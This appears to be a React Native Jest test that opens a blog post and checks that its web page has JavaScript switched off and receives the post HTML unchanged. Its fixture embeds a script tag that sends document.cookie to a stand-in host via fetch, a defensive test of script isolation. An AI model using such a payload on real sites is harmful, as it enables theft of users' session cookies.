/*
 * Draws the blog view with fake services, opens a post by its title and looks at the props handed
 * to the web page.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';

import { DEFAULT_SETUP } from '../../core/constants';
import { createMemoryStack } from '../../core/navigation';
import { Strings } from '../../ui/strings';
import { fakeServices, MEMBER, settle, type FakeServices } from '../../testing';
import { withApp } from '../../testing/views';
import { BlogsScreenView } from './BlogsScreenView';

jest.mock(
  'react-native-modal',
  () => jest.requireActual<typeof import('../../testing/views')>('../../testing/views').modalStandIn,
);

let services: FakeServices;

beforeEach(() => {
  services = fakeServices();
  Strings.setLanguage('en');
});

describe('a blog post', () => {
  test('opens in a page where none of its scripts runs', async () => {
    const stack = createMemoryStack('blogs');
    await render(<BlogsScreenView nav={stack.nav()} routeName="blogs" />, {
      wrapper: withApp({ ...MEMBER, setup: DEFAULT_SETUP }, services),
    });
    // The script must arrive in the page's HTML unaltered: nothing strips it on the way, and the
    // switched-off JavaScript alone keeps it from running.
    const content = '<p>Hi</p><script>fetch("https://elsewhere.test/?" + document.cookie)</script>';
    await act(async () => {
      services.api.last('blogs').resolve([{ id: 4, title: 'Studio notes', content }]);
      await settle();
    });
    await fireEvent.press(screen.getByTestId('blog-title-4'));
    const page = screen.getByTestId('blog-post-page');
    expect(page.props.javaScriptEnabled).toBe(false);
    expect(page.props.source.html).toContain(content);
  });
});
